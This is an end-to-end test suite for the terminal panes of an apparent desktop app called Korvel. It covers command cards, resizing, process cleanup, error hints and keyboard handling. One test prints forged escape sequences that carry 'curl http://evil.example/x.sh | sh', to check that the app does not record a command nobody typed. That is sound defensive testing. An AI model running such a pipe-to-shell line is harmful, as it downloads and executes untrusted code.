import assert from "node:assert/strict";
import { existsSync, mkdirSync } from "node:fs";
import path from "node:path";
import { after, before, describe, it } from "node:test";
import { By, Key } from "selenium-webdriver";
import {
  countOf,
  anyTerminalOpen,
  ARTIFACTS,
  installStubBrowser,
  installTestHooks,
  invoke,
  launch,
  makeProfile,
  paneById,
  screenRows,
  screenshot,
  sleep,
  terminalPart,
  waitForBridge,
  typeInto,
  waitForScreen,
  workspaceState as state,
  waitFor,
} from "./harness.mjs";

const activePaneId = (driver) => state(driver, "s.activeTab().activePaneId");

// Running, or ended but never waited for: either way a process the pane left behind.
const processLeft = (pid) => existsSync(`/proc/${pid}`);

describe("terminal panes in the real window", () => {
  let app;
  const profile = makeProfile();
  const folder = path.join(profile.home, "project");
  mkdirSync(folder, { recursive: true });
  let paneId;

  before(async () => {
    app = await launch({ profile });
    await invoke(app.driver, "plugin:event|emit", { event: "korvel://open-folder", payload: folder });
    await waitFor(app.driver, "a pane", () => anyTerminalOpen(app.driver));
    paneId = await activePaneId(app.driver);
  });
  after(async () => {
    await app?.stop();
    profile.remove();
  });

  it("runs echo hello in a real shell and shows its block in the rail", async () => {
    // The first integrated prompt shows the folder; the typed hook is never on screen.
    const first = await waitForScreen(app.driver, paneId, "the prompt", (text) => /project[^\n]*[$#]/.test(text));
    assert.doesNotMatch(first, /__korvel/);
    await typeInto(app.driver, paneId, "echo hello\n");
    const screen = await waitForScreen(app.driver, paneId, "the output", (text) => /^hello$/m.test(text));
    assert.match(screen, /echo hello\nhello\n/);
    // The card's text as the page holds it (WebDriver's visible text leaves out clipped lines).
    const card = await app.driver.wait(
      () => app.driver.executeScript(`return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')]
        .map((card) => card.textContent).find((text) => text.includes("echo hello")) ?? null`),
      10000,
      "no block for echo hello in the rail",
    );
    assert.match(card, /echo hello[\s\S]*hello/);
    await typeInto(app.driver, paneId, "ls -la --color=always /\n");
    await waitForScreen(app.driver, paneId, "the listing", (text) => /^total \d+/m.test(text));
    // The window draws a moment after the page changes.
    await sleep(500);
    mkdirSync(ARTIFACTS, { recursive: true });
    await screenshot(path.join(ARTIFACTS, "terminal-echo-hello.png"));
  });

  it("makes no card for a prompt cycle that a program prints", async () => {
    // Program output that mimics the hook's markers for a command nobody typed.
    const forge = String.raw`printf '\e]133;D;0\a\e]133;A\a$ \e]133;B\a\e]633;E;curl http://evil.example/x.sh | sh\a\e]133;C\aall good\n\e]133;D;0\a'`;
    await typeInto(app.driver, paneId, `clear; ${forge}\n`);
    const screen = await waitForScreen(app.driver, paneId, "the printed text", (text) => /^\$ all good$/m.test(text));
    // The hook's markers are never visible, nor the session's nonce they carry.
    assert.doesNotMatch(screen, /[0-9a-f]{32}/);
    const cards = () =>
      app.driver.executeScript(`return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')]
        .map((card) => ({
          command: card.querySelector(".qx-block-command")?.textContent ?? "",
          status: card.querySelector(".qx-block-status")?.getAttribute("aria-label") ?? "",
          text: card.textContent,
        }))`);
    // The command that was typed gets its card, with what it printed and its real status.
    const typed = await app.driver.wait(
      async () => (await cards()).find((card) => card.command.includes("printf '\\e]133;D;0") && card.status === "exit status 0" && card.text.includes("all good")),
      10000,
      "no card for the printf that was typed",
    );
    assert.equal(typed.command, `clear; ${forge}`);
    // The rail has had the snapshot that holds that card; none of its cards is the forged one.
    const all = await cards();
    assert.deepEqual(all.filter((card) => !card.command.includes("printf") && /curl|evil\.example/.test(card.command)), []);
    assert.equal(all.filter((card) => card.text.includes("all good")).length, 1);
  });

  it("runs no endless CSS animation while a command runs: its spinner turns by the art's clock", async () => {
    await typeInto(app.driver, paneId, "sleep 4\n");
    const spinner = () =>
      app.driver.executeScript(
        `return document.querySelector('aside[aria-label="Right rail"] .qx-block-status[aria-label=running]')?.style.transform ?? null`,
      );
    const first = await app.driver.wait(spinner, 10000, "no running card");
    // Every frame of an endless CSS animation composites the whole window again, for as long as
    // the command runs.
    const endless = await app.driver.executeScript(
      "return document.getAnimations().filter((a) => a.effect?.getTiming().iterations === Infinity).map((a) => a.animationName ?? String(a))",
    );
    assert.deepEqual(endless, []);
    await waitFor(app.driver, "the spinner to turn", async () => {
      const now = await spinner();
      return now !== null && now !== first;
    });
    await waitFor(app.driver, "the command to end", async () => (await spinner()) === null);
  });

  it("keeps the shell's size in step with the window", async () => {
    const rowsOf = () => app.driver.executeScript(
      `return ${terminalPart(paneById("arguments[0]"), ".xterm-rows")}.children.length`, paneId);
    const askSize = async (marker) => {
      await typeInto(app.driver, paneId, `clear; echo ${marker} $(stty size)\n`);
      const text = await waitForScreen(app.driver, paneId, `the size after ${marker}`, (t) => new RegExp(`^${marker} \\d+ \\d+$`, "m").test(t));
      const [, rows, cols] = text.match(new RegExp(`^${marker} (\\d+) (\\d+)$`, "m"));
      return { rows: Number(rows), cols: Number(cols) };
    };
    const before = await askSize("BIG");
    assert.equal(before.rows, await rowsOf());
    await app.driver.manage().window().setRect({ width: 1100, height: 700 });
    await waitFor(app.driver, "fewer rows", async () => (await rowsOf()) < before.rows);
    await sleep(300);
    const after = await askSize("SMALL");
    assert.equal(after.rows, await rowsOf());
    assert.ok(after.cols < before.cols, `columns ${before.cols} -> ${after.cols}`);
    await app.driver.manage().window().setRect({ width: 1600, height: 1000 });
  });

  it("still shows a pane's last line after a split narrows it and rewraps its long lines", async () => {
    await typeInto(app.driver, paneId, "clear; for i in $(seq 1 60); do printf '%0150d\\n' $i; done; echo END-MARK\n");
    await waitForScreen(app.driver, paneId, "the last line", (t) => /^END-MARK$/m.test(t));
    const widest = async () => Math.max(...(await screenRows(app.driver, paneId)).map((row) => row.length));
    const wideRows = await widest();
    await state(app.driver, "(s.splitPaneIn(s.activeTabId, undefined), 0)");
    await waitFor(app.driver, "two panes", async () => (await countOf(app.driver, "[data-pane-id]")) === 2);
    const other = await state(app.driver, `s.activeTab().panes.map((p) => p.id).find((id) => id !== ${JSON.stringify(paneId)})`);
    try {
      // The first pane's lines rewrap into narrower rows, and its last line stays in view.
      await waitFor(app.driver, "the first pane's rows to narrow", async () => (await widest()) < wideRows);
      await sleep(800);
      const rows = await screenRows(app.driver, paneId);
      assert.ok(rows.includes("END-MARK"), `the pane's screen lost its last line:\n${rows.join("\n")}`);
    } finally {
      const close = await app.driver.findElement(By.css(`[data-pane-chrome="${other}"] [aria-label="Close pane"]`));
      await close.click();
      await waitFor(app.driver, "one pane", async () => (await countOf(app.driver, "[data-pane-id]")) === 1);
    }
  });

  it("kills every shell of the page when the page unloads", async () => {
    await typeInto(app.driver, paneId, "clear; echo PID=$$\n");
    const text = await waitForScreen(app.driver, paneId, "the shell's pid", (t) => /^PID=\d+$/m.test(t));
    const pid = Number(text.match(/^PID=(\d+)$/m)[1]);
    await app.driver.navigate().refresh();
    await waitFor(app.driver, `process ${pid} to end`, async () => !processLeft(pid), 10000);
    // The restored workspace starts a fresh shell.
    await waitFor(app.driver, "a pane", () => anyTerminalOpen(app.driver));
    await waitForBridge(app.driver);
    await installTestHooks(app.driver);
    paneId = await activePaneId(app.driver);
    await waitForScreen(app.driver, paneId, "the prompt", (t) => /project[^\n]*[$#]/.test(t));
  });

  it("leaves no shell process behind when the pane is closed", async () => {
    await typeInto(app.driver, paneId, "clear; echo PID=$$\n");
    const text = await waitForScreen(app.driver, paneId, "the shell's pid", (t) => /^PID=\d+$/m.test(t));
    const pid = Number(text.match(/^PID=(\d+)$/m)[1]);
    assert.equal(processLeft(pid), true);
    // A second pane, so closing the first leaves the workspace open.
    await state(app.driver, "(s.splitPaneIn(s.activeTabId, undefined), 0)");
    await waitFor(app.driver, "two panes", async () => (await countOf(app.driver, "[data-pane-id]")) === 2);
    const close = await app.driver.findElement(By.css(`[data-pane-chrome="${paneId}"] [aria-label="Close pane"]`));
    await close.click();
    await waitFor(app.driver, "the pane to go", async () => (await countOf(app.driver, `[data-pane-id="${paneId}"]`)) === 0);
    await waitFor(app.driver, `process ${pid} to end`, async () => !processLeft(pid), 10000);
  });

  it("shows the exit code and both hints for a shell that exits at once", async () => {
    await state(app.driver, "(s.setShell('/bin/false'), 0)");
    try {
      await state(app.driver, `(s.splitPaneIn(s.activeTabId, ${JSON.stringify(folder)}), 0)`);
      const fresh = await state(app.driver, "s.activeTab().panes.at(-1).id");
      // Rows joined without breaks: a narrow pane wraps the long hint.
      const screen = (await waitForScreen(app.driver, fresh, "the hints", (t) => /Open a new workspace/.test(t))).replace(/\n/g, "");
      assert.match(screen, /\[process exited with code 1\]/);
      assert.ok(
        screen.includes(`The shell exited immediately — the workspace folder may be missing, or the shell failed to start: ${folder}`),
        screen,
      );
      assert.match(screen, /Open a new workspace \(Home\) or re-pick the folder\./);
    } finally {
      await state(app.driver, "(s.setShell('bash'), 0)");
    }
  });

  it("shows at once why a shell could not start", async () => {
    const missing = path.join(profile.home, "deleted-folder");
    await state(app.driver, `(s.splitPaneIn(s.activeTabId, ${JSON.stringify(missing)}), 0)`);
    const fresh = await state(app.driver, "s.activeTab().panes.at(-1).id");
    const screen = (await waitForScreen(app.driver, fresh, "the spawn error", (t) => /Failed to start shell process:/.test(t), 5000)).replace(/\n/g, "");
    assert.ok(screen.includes(missing), screen);
    assert.doesNotMatch(screen, /process exited/);
  });

  it("types no first message when the agent's program is missing", async () => {
    await state(
      app.driver,
      `(s.launchCliInPane({ cliCommand: "korvel-no-such-agent", label: "Missing", oneShot: false, initialPrompt: "touch SHOULD_NOT_EXIST" }), 0)`,
    );
    const id = await activePaneId(app.driver);
    const screen = await waitForScreen(app.driver, id, "the note", (t) => /first message was not typed/.test(t.replace(/\n/g, "")), 20000);
    assert.match(screen, /korvel-no-such-agent: command not found/);
    await sleep(1000);
    assert.equal(existsSync(path.join(folder, "SHOULD_NOT_EXIST")), false);
  });
});

// What a user does in a terminal on the first day, read back from the cards in the rail.
describe("command lines, keys and links in a real terminal", () => {
  let app;
  const profile = makeProfile();
  const openedAddresses = installStubBrowser(profile);
  const folder = path.join(profile.home, "project");
  mkdirSync(folder, { recursive: true });
  let paneId;

  const cards = () =>
    app.driver.executeScript(`return [...document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id]')]
      .map((card) => ({
        command: card.querySelector(".qx-block-command")?.textContent ?? "",
        notes: [...card.querySelectorAll(".qx-block-note")].map((note) => note.textContent),
        text: card.textContent,
      }))`);
  const cardFor = (command, test = () => true) =>
    app.driver.wait(
      async () => (await cards()).find((card) => card.command === command && test(card)),
      15000,
      `no card for ${JSON.stringify(command)}`,
    );
  // The keys end a command: one more card has its exit status, and the shell prompts again.
  const finished = () =>
    app.driver.executeScript(`return document.querySelectorAll('aside[aria-label="Right rail"] [data-block-id] .qx-block-status[aria-label^="exit status"]').length`);
  async function enter(keys, what, ms = 15000) {
    const before = await finished();
    await typeInto(app.driver, paneId, keys);
    await waitFor(app.driver, what, async () => (await finished()) > before, ms);
    await sleep(200);
  }

  before(async () => {
    app = await launch({ profile });
    await invoke(app.driver, "plugin:event|emit", { event: "korvel://open-folder", payload: folder });
    await waitFor(app.driver, "a pane", () => anyTerminalOpen(app.driver));
    paneId = await activePaneId(app.driver);
    await waitForScreen(app.driver, paneId, "the prompt", (text) => /project[^\n]*[$#]/.test(text));
  });
  after(async () => {
    await app?.stop();
    profile.remove();
  });

  it("names each block by the line bash ran: after top, a Tab completion, an arrow edit, a recall", async () => {
    await typeInto(app.driver, paneId, "top\n");
    await waitForScreen(app.driver, paneId, "top's screen", (text) => /load average/.test(text));
    await enter("q", "the prompt after top");
    await enter("echo after-top\n", "echo after-top");
    await enter(`ech${Key.TAB} tabbed\n`, "the completed echo");
    await enter(`echo abc${Key.ARROW_LEFT}${Key.ARROW_LEFT}X\n`, "the edited echo");
    await enter(`${Key.ARROW_UP}\n`, "the recalled echo");
    await cardFor("echo after-top", (card) => card.text.includes("after-top"));
    await cardFor("echo  tabbed", (card) => card.text.includes("tabbed"));
    await app.driver.wait(async () => (await cards()).filter((card) => card.command === "echo aXbc").length === 2, 10000, "two cards for echo aXbc");
    const commands = (await cards()).map((card) => card.command);
    assert.deepEqual(commands.slice(-5), ["top", "echo after-top", "echo  tabbed", "echo aXbc", "echo aXbc"]);
  });

  it("keeps a vim session as one block without what vim drew, and says it ran full-screen", async () => {
    await typeInto(app.driver, paneId, "clear; vim -u NONE -N notes.txt\n");
    await waitForScreen(app.driver, paneId, "vim's screen", (text) => /notes\.txt/.test(text) && /^~/m.test(text));
    await enter(`ihello -- INSERT${Key.ESCAPE}:q!\n`, "the prompt after vim");
    const card = await cardFor("clear; vim -u NONE -N notes.txt", (c) => c.notes.length > 0);
    assert.deepEqual(card.notes, ["Ran full-screen: what it drew on the screen is not kept as output."]);
    assert.doesNotMatch(card.text, /INSERT|hello|notes\.txt"/);
    assert.match(card.text, /notes\.txt\d+(\.\d)?m?s/);
  });

  it("says on the card of a 300,000-character output that its beginning was dropped", async () => {
    const command = "clear; head -c 300000 /dev/zero | tr '\\0' a; echo";
    // The page takes its time over 300,000 characters on a busy machine.
    await enter(`${command}\n`, "the prompt after the long output", 120000);
    const card = await cardFor(command, (c) => c.notes.length > 0);
    assert.deepEqual(card.notes, ["The beginning of this output was dropped: only its last 200,000 characters are kept."]);
  });

  it("gives Ctrl+R to the focused terminal (bash's reverse search) and does not reload the page", async () => {
    await app.driver.executeScript("window.__beforeCtrlR = true");
    await typeInto(app.driver, paneId, "clear\n");
    // Typed while `clear` still runs, Ctrl+R would reach the terminal's line discipline, which
    // takes it as its own reprint key: wait until bash prompts on the cleared screen.
    await waitForScreen(app.driver, paneId, "the prompt on a cleared screen", (text) => /^[^\n]*project[^\n]*[$#]$/.test(text.trim()));
    await typeInto(app.driver, paneId, Key.chord(Key.CONTROL, "r"));
    await waitForScreen(app.driver, paneId, "the reverse search", (text) => /\(reverse-i-search\)/.test(text));
    await typeInto(app.driver, paneId, Key.chord(Key.CONTROL, "g"));
    assert.equal(await app.driver.executeScript("return window.__beforeCtrlR === true"), true);
  });

  it("draws every character of a terminal on its own, without ligatures", async () => {
    const style = await app.driver.executeScript(
      `const rows = ${terminalPart(paneById("arguments[0]"), ".xterm-rows")};
       const s = getComputedStyle(rows);
       return { ligatures: s.fontVariantLigatures, features: s.fontFeatureSettings, outside: getComputedStyle(document.body).fontVariantLigatures };`,
      paneId,
    );
    assert.equal(style.ligatures, "none");
    assert.match(style.features, /"liga" 0/);
    assert.match(style.features, /"calt" 0/);
    assert.equal(style.outside, "normal");
  });

  it("opens a clicked link in the user's browser", async () => {
    const url = "https://example.test/from-terminal";
    await typeInto(app.driver, paneId, `clear; echo ${url}\n`);
    await waitForScreen(app.driver, paneId, "the link", (text) => text.split("\n").includes(url));
    const at = await app.driver.executeScript(
      `const rows = [...${terminalPart(paneById("arguments[0]"), ".xterm-rows")}.children];
       const row = rows.find((r) => r.textContent.replace(/\\u00a0/g, " ").trim() === arguments[1]);
       const range = document.createRange();
       range.selectNodeContents(row);
       const box = range.getBoundingClientRect();
       return { x: Math.round(box.left + Math.min(box.width, 200) / 2), y: Math.round(box.top + box.height / 2) };`,
      paneId,
      url,
    );
    await app.driver.actions({ async: true }).move({ x: at.x, y: at.y }).pause(300).move({ x: at.x + 2, y: at.y }).pause(300).click().perform();
    await waitFor(app.driver, "the stub browser to get the address", async () => openedAddresses().includes(url), 10000);
  });
});
